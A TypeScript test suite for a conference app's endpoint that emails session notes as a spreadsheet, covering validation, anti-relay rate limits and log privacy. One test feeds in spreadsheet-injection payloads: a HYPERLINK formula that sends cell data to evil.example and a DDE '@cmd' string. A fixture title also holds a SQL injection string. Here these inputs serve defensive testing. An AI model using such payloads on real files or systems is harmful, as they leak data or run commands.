import { test, describe, after } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import ExcelJS from 'exceljs';
import type { FastifyInstance } from 'fastify';
import { simpleParser } from 'mailparser';
import { EXPORT_NOTES_PATH } from '../../../protocol';
import { createMailer, listOutbox, type Mailer } from '../accounts/mail';
import { buildServer } from '../server';
import { removeDir, tempStore } from '../testing/device';
import { accountsServer, envelope as syncEnvelope, signUpAttendee, type AccountsHarness } from '../testing/server';
import {
  DEFAULT_EXPORT_LIMITS,
  EXPORT_NOT_SENT,
  LOG_IN_TO_EXPORT_MORE,
  TOO_MANY_FROM_NETWORK,
  TOO_MANY_TO_ADDRESS,
  INVALID_EXPORT_EMAIL,
  MAX_NOTES,
  MAX_NOTE_LENGTH,
  NOTE_TOO_LONG,
  NO_NOTES,
  TOO_MANY_EXPORTS,
  TOO_MANY_NOTES,
} from './exportNotes';
import { HEADER, SHEET_NAME } from './spreadsheet';

const dirs: string[] = [];
after(() => dirs.forEach(removeDir));

const PHONE = '0a1b2c3d-4e5f-6071-8293-a4b5c6d7e8f9';
const TABLET = 'ffff0000-1111-2222-3333-444455556666';
/**
 * Destructuring is used here only to drop `ConferenceID`; the export request is sent with the rest
 * of the sync envelope.
 */
const { ConferenceID: _unused, ...conference } = syncEnvelope;
/**
 * `NativeDeviceUserID` has to be 0, as another value is refused below. The device is not
 * registered anywhere in these tests, so the exports work without a log-in.
 */
const exportEnvelope = { ...conference, NativeDeviceUserID: 0, qeluserdeviceuuid: PHONE, ReviewID: 0 };

async function setup(options: { mailer?: Mailer } = {}): Promise<AccountsHarness> {
  const harness = await accountsServer(options.mailer ? { mailer: options.mailer } : {});
  dirs.push(harness.dir);
  after(async () => {
    await harness.app.close();
    await harness.store.close();
  });
  return harness;
}

/**
 * The case's fields are spread last, so they can replace the default address and any part of the
 * envelope.
 */
async function exportNotes(app: FastifyInstance, body: Record<string, unknown>) {
  return app.inject({
    method: 'POST',
    url: EXPORT_NOTES_PATH,
    headers: { accept: 'application/json', 'content-type': 'application/json' },
    payload: JSON.stringify({ ...exportEnvelope, clientEmail: 'ada@example.org', ...body }),
  });
}

/** Every row of the workbook's sheet as texts, each cell checked to be a plain text (never a formula). */
async function sheetRows(bytes: Buffer): Promise<string[][]> {
  const workbook = new ExcelJS.Workbook();
  // The library declares its own Buffer type, narrower than Node's.
  await workbook.xlsx.load(bytes as unknown as ArrayBuffer);
  const sheet = workbook.getWorksheet(SHEET_NAME);
  assert.ok(sheet, 'the workbook has the notes sheet');
  const rows: string[][] = [];
  sheet.eachRow((row) => {
    const cells: string[] = [];
    // Cells are visited by number, starting at 1 as the library counts them, and not by what the
    // row contains. An empty column is therefore checked as well and has to be stored as an empty
    // text, because a missing cell has another type.
    for (let i = 1; i <= HEADER.length; i++) {
      const cell = row.getCell(i);
      assert.equal(cell.type, ExcelJS.ValueType.String, `cell ${cell.address} is a text`);
      cells.push(cell.value as string);
    }
    rows.push(cells);
  });
  return rows;
}

describe('note export', () => {
  test('mails a spreadsheet of the notes in the request order, through the outbox, for a logged-out device', async () => {
    const { store, dir } = await tempStore();
    dirs.push(dir);
    const outbox = path.join(dir, 'outbox');
    const app = await buildServer({
      store,
      webDir: '/nonexistent-web-dir',
      accounts: { secret: Buffer.alloc(32, 7), mailer: createMailer({ mailFrom: 'App <no-reply@example.org>', outboxDir: outbox }), scryptCost: 1024 },
    });
    after(async () => {
      await app.close();
      await store.close();
    });

    const res = await exportNotes(app, {
      clientEmail: 'lucia.oneill@example.org',
      Notes: [
        { note: 'Ask about the sample sizes', sessionID: 1102 },
        { note: 'Read the slides\nagain', sessionID: '1101' },
        { note: 'A session of another conference', sessionID: 999999 },
        { note: 'No time shown', sessionID: 1103 },
      ],
    });
    assert.equal(res.statusCode, 200, res.body);
    assert.deepEqual(res.json(), { success: true });

    const [entry, ...rest] = listOutbox(outbox);
    assert.ok(entry, 'one mail in the outbox');
    assert.equal(rest.length, 0);
    const mail = await simpleParser(fs.readFileSync(entry.file));
    assert.equal(mail.to && !Array.isArray(mail.to) ? mail.to.text : '', 'lucia.oneill@example.org');
    assert.equal(mail.subject, 'Your notes from Fixture Congress 2028');
    assert.equal(mail.attachments.length, 1);
    const [attachment] = mail.attachments;
    assert.equal(attachment?.filename, 'fixt28-notes.xlsx');
    assert.equal(attachment?.contentType, 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet');

    assert.deepEqual(await sheetRows(attachment!.content), [
      [...HEADER],
      ['Zürich — 東京 — 🎉 emoji', 'Wednesday, 05/12/2027', '01:30 PM - 02:30 PM', "O'Brien Room", 'Ask about the sample sizes'],
      ['Writers\' Workshop: "Quotes" & <Tags>', 'Tuesday, 05/11/2027', '09:00 AM - 10:00 AM', 'Hall A', 'Read the slides\nagain'],
      ["'); DROP TABLE Sessions; --", 'Tuesday, 05/11/2027', '', 'Hall A', 'No time shown'],
    ]);
  });

  test('keeps hostile note texts as plain text, never as formulas or escapes', async () => {
    const { app, mails } = await setup();
    const hostile = [
      ['=HYPERLINK("https://evil.example/?"&A1,"Click")', '=HYPERLINK("https://evil.example/?"&A1,"Click")'],
      ['+SUM(1,2)', '+SUM(1,2)'],
      ["@cmd|'/c calc'!A0", "@cmd|'/c calc'!A0"],
      ['bell\u0007 nul\u0000 escape\u001b tab\tend', 'bell nul escape tab\tend'],
      ['_x0041_ stays five characters', '_x0041_ stays five characters'],
      ['lone \ud800 half', 'lone \ufffd half'],
    ];
    const res = await exportNotes(app, { Notes: hostile.map(([note]) => ({ note, sessionID: 1101 })) });
    assert.equal(res.statusCode, 200, res.body);
    const rows = await sheetRows(mails[0]!.attachments![0]!.content);
    assert.deepEqual(
      rows.slice(1).map((row) => row[4]),
      hostile.map(([, stored]) => stored),
    );
  });

  test('refusals answer 4xx with the text in error, never errorMessage, and send nothing', async () => {
    const { app, mails } = await setup();
    const one = [{ note: 'A note', sessionID: 1101 }];
    const cases: [string, Record<string, unknown>, number, string | RegExp][] = [
      ['empty address', { clientEmail: '', Notes: one }, 400, INVALID_EXPORT_EMAIL],
      ['address without a domain dot', { clientEmail: 'ada@example', Notes: one }, 400, INVALID_EXPORT_EMAIL],
      ['address with a blank', { clientEmail: 'ada byrne@example.org', Notes: one }, 400, INVALID_EXPORT_EMAIL],
      ['address that is no text', { clientEmail: 42, Notes: one }, 400, INVALID_EXPORT_EMAIL],
      ['no notes', { Notes: [] }, 400, NO_NOTES],
      [
        'only empty notes',
        {
          Notes: [
            { note: '', sessionID: 1101 },
            { note: '  ', sessionID: 1102 },
          ],
        },
        400,
        NO_NOTES,
      ],
      ['only notes of unknown sessions', { Notes: [{ note: 'Lost', sessionID: 424242 }] }, 400, NO_NOTES],
      ['too many notes', { Notes: Array.from({ length: MAX_NOTES + 1 }, () => ({ note: 'x', sessionID: 1101 })) }, 400, TOO_MANY_NOTES],
      ['a note too long', { Notes: [{ note: 'x'.repeat(MAX_NOTE_LENGTH + 1), sessionID: 1101 }] }, 400, NOTE_TOO_LONG],
      ['Notes not a list', { Notes: 'A note' }, 400, /Notes must be a list/],
      ['a note without its session', { Notes: [{ note: 'A note' }] }, 400, /sessionID/],
      ['a note that is no text', { Notes: [{ note: 7, sessionID: 1101 }] }, 400, /note/],
      ['a negative ReviewID', { ReviewID: -1, Notes: one }, 400, /ReviewID/],
      ['an unknown conference', { EventSlug: 'other27', Notes: one }, 404, /no conference matches/],
      ['a wrong app slug', { AppSlug: 'someone-else', Notes: one }, 404, /no conference matches/],
      ['a device identifier of the wrong form', { qeluserdeviceuuid: 'device-1', Notes: one }, 400, /qeluserdeviceuuid/],
      ['a NativeDeviceUserID other than 0', { NativeDeviceUserID: 5, Notes: one }, 400, /NativeDeviceUserID/],
    ];
    for (const [name, body, status, message] of cases) {
      const res = await exportNotes(app, body);
      assert.equal(res.statusCode, status, `${name}: ${res.body}`);
      const answer = res.json() as Record<string, unknown>;
      assert.equal(answer.success, false, name);
      if (typeof message === 'string') assert.equal(answer.error, message, name);
      else assert.match(String(answer.error), message, name);
      assert.equal('errorMessage' in answer, false, name);
    }
    assert.equal(mails.length, 0);
  });

  test('exports are limited per device, five in ten minutes', async () => {
    const { app, mails, clock } = await setup();
    // Each to another recipient, so that only the device's limit is met.
    let recipient = 0;
    const body = () => ({ Notes: [{ note: 'A note', sessionID: 1101 }], clientEmail: `reader${++recipient}@example.org` });
    for (let i = 0; i < 5; i++) assert.equal((await exportNotes(app, body())).statusCode, 200);
    const refused = await exportNotes(app, body());
    assert.equal(refused.statusCode, 429);
    assert.equal((refused.json() as { error: string }).error, TOO_MANY_EXPORTS);
    assert.ok(Number(refused.headers['retry-after']) > 0);
    // Another device is not held back by the first one's exports.
    assert.equal((await exportNotes(app, { ...body(), qeluserdeviceuuid: TABLET })).statusCode, 200);
    clock.now += 10 * 60 * 1000 + 1;
    assert.equal((await exportNotes(app, body())).statusCode, 200);
    assert.equal(mails.length, 7);
  });

  test('a mail that cannot be sent is no success, and the log names neither address nor note', async () => {
    const { app, logLines } = await setup({
      mailer: {
        send: async () => {
          throw new Error('connection refused');
        },
      },
    });
    const res = await exportNotes(app, { clientEmail: 'freya.ibrahim@example.org', Notes: [{ note: 'Secret thought', sessionID: 1101 }] });
    assert.equal(res.statusCode, 502);
    // The client gets the fixed text, not the mailer's own error, which appears only in the log.
    assert.deepEqual(res.json(), { success: false, error: EXPORT_NOT_SENT });
    assert.equal(logLines.length, 1);
    assert.match(logLines[0]!, /connection refused/);
    // The joined log is searched for part of the address and for the note's text, so neither may
    // slip in through the logged error or request.
    assert.doesNotMatch(logLines.join('\n'), /freya|Secret thought/);
  });
});

describe('the note export is no open relay', () => {
  const notes = [{ note: 'A note', sessionID: 1101 }];
  /** A fresh device identifier for every export, as a script would make them. */
  const device = (i: number) => `0a1b2c3d-4e5f-6071-8293-${i.toString(16).padStart(12, '0')}`;
  const send = (app: FastifyInstance, body: Record<string, unknown>, remoteAddress = '192.0.2.10') =>
    app.inject({
      method: 'POST',
      url: EXPORT_NOTES_PATH,
      headers: { 'content-type': 'application/json' },
      remoteAddress,
      payload: JSON.stringify({ ...exportEnvelope, Notes: notes, ...body }),
    });
  const errorOf = (res: { body: string }) => (JSON.parse(res.body) as { error?: string }).error;

  test('without an account, rotating device ids reach one address only a few times a day, in any of its forms', async () => {
    const { app, mails, clock } = await setup();
    const statuses: number[] = [];
    let refusal: Awaited<ReturnType<typeof send>> | undefined;
    for (let i = 0; i < 20; i++) {
      // The tagged and capitalised forms of one mailbox all reach it.
      const clientEmail = ['victim@example.org', 'Victim+a@Example.org', `victim+${i}@example.org`][i % 3];
      const res = await send(app, { qeluserdeviceuuid: device(i), clientEmail });
      statuses.push(res.statusCode);
      if (res.statusCode === 429) refusal ??= res;
    }
    assert.deepEqual(statuses, [...Array(3).fill(200), ...Array(17).fill(429)]);
    assert.equal(errorOf(refusal!), LOG_IN_TO_EXPORT_MORE);
    assert.ok(Number(refusal!.headers['retry-after']) > 23 * 3600, `Retry-After ${refusal!.headers['retry-after']}`);
    assert.equal(mails.length, 3);
    // Another address is not held back, and the next day the first is served again.
    assert.equal((await send(app, { qeluserdeviceuuid: device(100), clientEmail: 'someone@example.org' })).statusCode, 200);
    clock.now += 24 * 3600 * 1000 + 1;
    assert.equal((await send(app, { qeluserdeviceuuid: device(101), clientEmail: 'victim@example.org' })).statusCode, 200);
  });

  test("an account's device exports more to one address, a forged ReviewID does not, and every address has its daily cap", async () => {
    const { app, clock } = await setup();
    const account = await signUpAttendee(app, PHONE);

    // The account's number beside a device that never logged in counts as no account.
    const forged = [];
    for (let i = 0; i < 4; i++) forged.push((await send(app, { qeluserdeviceuuid: device(i), ReviewID: account.UserReviewId, clientEmail: 'lee@example.org' })).statusCode);
    assert.deepEqual(forged, [200, 200, 200, 429]);

    const own = [];
    for (let i = 0; i < 11; i++) {
      // The device's own limit is five in ten minutes; these are spread out.
      clock.now += 3 * 60 * 1000;
      own.push(await send(app, { ReviewID: account.UserReviewId, clientEmail: 'ada+notes@example.org' }));
    }
    assert.deepEqual(
      own.map((r) => r.statusCode),
      [...Array(10).fill(200), 429],
    );
    assert.equal(errorOf(own[10]!), TOO_MANY_TO_ADDRESS);
  });

  test('one network sends only so many exports a day without an account, to any addresses', async () => {
    const { app, mails } = await setup();
    const limit = DEFAULT_EXPORT_LIMITS.perClientPerDayWithoutAccount;
    const statuses = [];
    for (let i = 0; i <= limit; i++) statuses.push((await send(app, { qeluserdeviceuuid: device(i), clientEmail: `reader${i}@example.org` })).statusCode);
    assert.deepEqual(statuses, [...Array(limit).fill(200), 429]);
    const refused = await send(app, { qeluserdeviceuuid: device(999), clientEmail: 'last@example.org' });
    assert.equal(errorOf(refused), TOO_MANY_FROM_NETWORK);
    assert.equal((await send(app, { qeluserdeviceuuid: device(1000), clientEmail: 'last@example.org' }, '198.51.100.4')).statusCode, 200, 'another network');
    assert.equal(mails.length, limit + 1);
  });
});
